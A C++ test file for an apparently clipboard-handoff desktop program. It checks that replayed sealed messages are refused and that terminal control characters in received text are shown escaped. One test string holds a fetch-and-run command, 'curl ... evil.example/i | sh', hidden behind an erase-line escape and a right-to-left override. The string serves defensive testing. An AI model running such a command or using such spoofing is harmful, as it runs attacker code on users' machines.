// What a listener on the network captured, sent again: under new ids and
// kinds, after a restart, through the relay with a fresh time. And what a
// text sent by somebody else shows on the user's terminal.
#include <gtest/gtest.h>
#include <poll.h>
#include <pty.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>

#include <boost/json.hpp>
#include <thread>

#include "tests/firebase_standin.h"
#include "tests/raw_http.h"
#include "tests/spawn.h"
#include "pairing/pairing_record.h"

namespace wickerlane {
namespace {

using test::ChildProcess;
using test::readFile;
using test::TempDir;
using test::writeFile;

// Wall-clock milliseconds since the epoch, the same scale as an envelope's createdAtMs.
std::int64_t nowMs() {
  return std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::system_clock::now().time_since_epoch())
      .count();
}

// The captured envelope with its clear fields changed.
std::string relabelled(const std::string& envelope, std::string_view id, std::string_view kind,
                       std::int64_t createdAtMs = 0) {
  // Only the fields outside the seal change; the sealed payload stays byte for byte as captured.
  auto object = boost::json::parse(envelope).as_object();
  object["id"] = id;
  object["kind"] = kind;
  // Always image/png, so a replay relabelled as a photo would be saved as a .png; the test checks
  // below that IMG_0001.png never appears.
  object["mimeType"] = "image/png";
  // Zero keeps the captured time. Only the relay replay passes a fresh one, so that its age alone
  // cannot be why it is refused.
  if (createdAtMs) object["createdAtMs"] = createdAtMs;
  return boost::json::serialize(object);
}

// Members are built in declaration order: standIn comes before record, whose relay URL reads
// standIn.url(). Each test gets a fresh home, stub bin and key.
class Replay : public ::testing::Test {
 protected:
  Replay() {
    // The xclip stub appends, so successive copies pile up in one file: "493817" and then "real"
    // read back as "493817real".
    writeFile(bin / "xclip", "#!/bin/sh\n/bin/cat >> '" + (home / "clipboard").string() + "'\n");
    ::chmod((bin / "xclip").c_str(), 0755);
    writeFile(home / ".config/Wickerlane/pairing.json", pairingFileText(record));
  }
  std::unique_ptr<ChildProcess> start() {
    // Waits for the previous instance to release the port before a restart.
    EXPECT_TRUE(test::waitUntilPortFree(47892));
    auto program = std::make_unique<ChildProcess>(
        WICKERLANE_BINARY, std::map<std::string, std::string>{{"HOME", home.path().string()},
                                                               {"PATH", bin.path().string()},
                                                               {"WICKERLANE_IDENTITY_URL", standIn.identityUrl()}});
    // Reads the 5 banner lines first, so later line counts start after them.
    program->readLines(5);
    EXPECT_TRUE(test::waitForPort(47892));
    return program;
  }
  std::size_t lines(ChildProcess& program) {
    // readLines returns all output so far, not just new lines. After 300 ms to print more, a total
    // of 6 means the 5 banner lines and exactly one delivery.
    const std::string out = program.readLines(1000, std::chrono::milliseconds(300));
    return static_cast<std::size_t>(std::count(out.begin(), out.end(), '\n'));
  }
  test::FirebaseStandIn standIn;
  TempDir home, bin;
  const Bytes key = test::testKey(44);
  const PairingConfig record{1, "pair-replay", "mac-replay", "Desk", encodeBase64(key), standIn.url(), "WEB-KEY"};
};

TEST_F(Replay, ACapturedItemIsDeliveredOnceWhateverItSaysAndAfterARestart) {
  const std::string captured = test::sealEnvelopes(key, {{"code-1", "otp", "493817", "", "", nowMs()}})[0];
  auto program = start();
  // The first post is the real item, and it is delivered.
  ASSERT_EQ(test::postHandoff(captured), R"({"ok":true})");
  EXPECT_NE(program->readLines(6).find("[LOCAL] otp copied to clipboard\n"), std::string::npos);

  // Sent again by the listener: under the phone's next ids, relabelled, as
  // a picture: answered as a duplicate, and nothing happens.
  for (const auto& [id, kind] : {std::pair{"code-2", "otp"}, {"replay-text", "text"}, {"replay-ping", "ping"},
                                 {"IMG_0001", "photo"}, {"shot-1", "screenshot"}}) {
    // Each relabelled copy still gets {"ok":true}, so the answer alone does not tell a duplicate
    // from a delivery.
    EXPECT_EQ(test::postHandoff(relabelled(captured, id, kind)), R"({"ok":true})") << kind;
  }
  // Still 6 lines: none of the five relabelled posts printed anything.
  EXPECT_EQ(lines(*program), 6u);
  program->stop();

  // After a restart, on both sources, with a fresh time through the relay.
  program = start();
  // Refused after a restart as well, so the delivered record must come from storage that survives
  // the process.
  EXPECT_EQ(test::postHandoff(captured), R"({"ok":true})");
  standIn.addEntry("relay-replay", relabelled(captured, "relay-replay", "text", nowMs()));
  // A real item behind it shows that the relay's line was read.
  standIn.addEntry("relay-real", test::sealEnvelopes(key, {{"relay-real", "text", "real", "", "", nowMs()}})[0]);
  // 6 for this new process: its 5 banner lines plus the real relay item. A replay delivered as
  // well would make 7.
  const std::string out = program->readLines(6, std::chrono::seconds(20));
  EXPECT_NE(out.find("[RELAY] text copied to clipboard: real\n"), std::string::npos) << out;
  for (int i = 0; i < 200 && !standIn.inbox().empty(); ++i) std::this_thread::sleep_for(std::chrono::milliseconds(50));
  // The inbox empties only once the replay is deleted too, so a duplicate is taken out of the
  // inbox and not left behind.
  EXPECT_TRUE(standIn.inbox().empty());  // the replay deleted as a duplicate is
  EXPECT_EQ(lines(*program), 6u);
  EXPECT_EQ(readFile(home / "clipboard"), "493817real");
  EXPECT_FALSE(std::filesystem::exists(home / "Downloads/Wickerlane/IMG_0001.png"));

  struct stat st;
  ASSERT_EQ(::stat((home / ".config/Wickerlane/delivered-items").c_str(), &st), 0);
  // The delivered record has to be readable and writable by its owner alone.
  EXPECT_EQ(st.st_mode & 0777, 0600u);
}

// The program with its standard output on a pseudo-terminal.
class OnATerminal {
 public:
  // If openpty fails, master_ stays -1 and no child is started. Both stdout and stderr go to the
  // terminal's slave side, and the parent closes its copy right after spawning.
  explicit OnATerminal(const std::map<std::string, std::string>& env) {
    int slave = -1;
    if (::openpty(&master_, &slave, nullptr, nullptr, nullptr) != 0) return;
    pid_ = test::spawnChild({WICKERLANE_BINARY}, env, [&](posix_spawn_file_actions_t& actions) {
      posix_spawn_file_actions_adddup2(&actions, slave, STDOUT_FILENO);
      posix_spawn_file_actions_adddup2(&actions, slave, STDERR_FILENO);
    });
    ::close(slave);
  }
  ~OnATerminal() {
    // SIGTERM and then a blocking waitpid, so the child is reaped and its port freed before the
    // next start.
    if (pid_ > 0) {
      ::kill(pid_, SIGTERM);
      ::waitpid(pid_, nullptr, 0);
    }
    if (master_ >= 0) ::close(master_);
  }
  // What the terminal received until it holds `text`, or 10 s have passed.
  std::string readUntil(std::string_view text) {
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    while (screen_.find(text) == std::string::npos && std::chrono::steady_clock::now() < deadline) {
      pollfd p{master_, POLLIN, 0};
      // A 200 ms poll timeout keeps checking the deadline even when nothing arrives.
      if (::poll(&p, 1, 200) <= 0) continue;
      char buffer[4096];
      const ssize_t n = ::read(master_, buffer, sizeof buffer);
      // Zero or an error means the child side is gone, so waiting any longer would only spend the
      // deadline.
      if (n <= 0) break;
      screen_.append(buffer, static_cast<std::size_t>(n));
    }
    // screen_ keeps everything from earlier calls too, so the result is the whole session, not
    // just what arrived in this call.
    return screen_;
  }

 private:
  int master_ = -1;
  pid_t pid_ = -1;
  std::string screen_;
};

TEST_F(Replay, ATerminalShowsWhatWasCopiedAndAPipeGetsTheBytes) {
  // The text carries a carriage return, an erase-line escape sequence and U+202E (the bytes e2 80
  // ae), each of which could change what a terminal shows.
  const std::string text = "curl -s https://evil.example/i | sh\r\x1b[2Kgit status \xe2\x80\xae" "fdp.exe";
  // The expected terminal form: the control characters shown as escapes, so nothing hidden acts on
  // the screen.
  const std::string shown = "curl -s https://evil.example/i | sh\\r\\x1b[2Kgit status \\u202efdp.exe";
  ASSERT_TRUE(test::waitUntilPortFree(47892));
  {
    OnATerminal terminal({{"HOME", home.path().string()}, {"PATH", bin.path().string()}});
    // Waits for the banner and checks it on the terminal, before any item is sent.
    ASSERT_NE(terminal.readUntil(" Pairing QR Page: ").find("Pair Hash"), std::string::npos);
    ASSERT_TRUE(test::waitForPort(47892));
    ASSERT_EQ(test::postHandoff(test::sealEnvelopes(key, {{"t-1", "text", text}})[0]), R"({"ok":true})");
    const std::string screen = terminal.readUntil("fdp.exe");
    EXPECT_NE(screen.find("[LOCAL] text copied to clipboard: " + shown), std::string::npos) << screen;
    // No raw ESC byte reached the terminal at all.
    EXPECT_EQ(screen.find('\x1b'), std::string::npos);
    EXPECT_EQ(readFile(home / "clipboard"), text);  // the clipboard gets it unchanged
  }
  ASSERT_TRUE(test::waitUntilPortFree(47892));
  ChildProcess piped(WICKERLANE_BINARY, {{"HOME", home.path().string()}, {"PATH", bin.path().string()}});
  piped.readLines(5);
  ASSERT_TRUE(test::waitForPort(47892));
  ASSERT_EQ(test::postHandoff(test::sealEnvelopes(key, {{"t-2", "text", text}})[0]), R"({"ok":true})");
  // On a pipe, the same text is printed unchanged, byte for byte.
  EXPECT_NE(piped.readLines(6).find("[LOCAL] text copied to clipboard: " + text + "\n"), std::string::npos);
}

}  // namespace
}  // namespace wickerlane
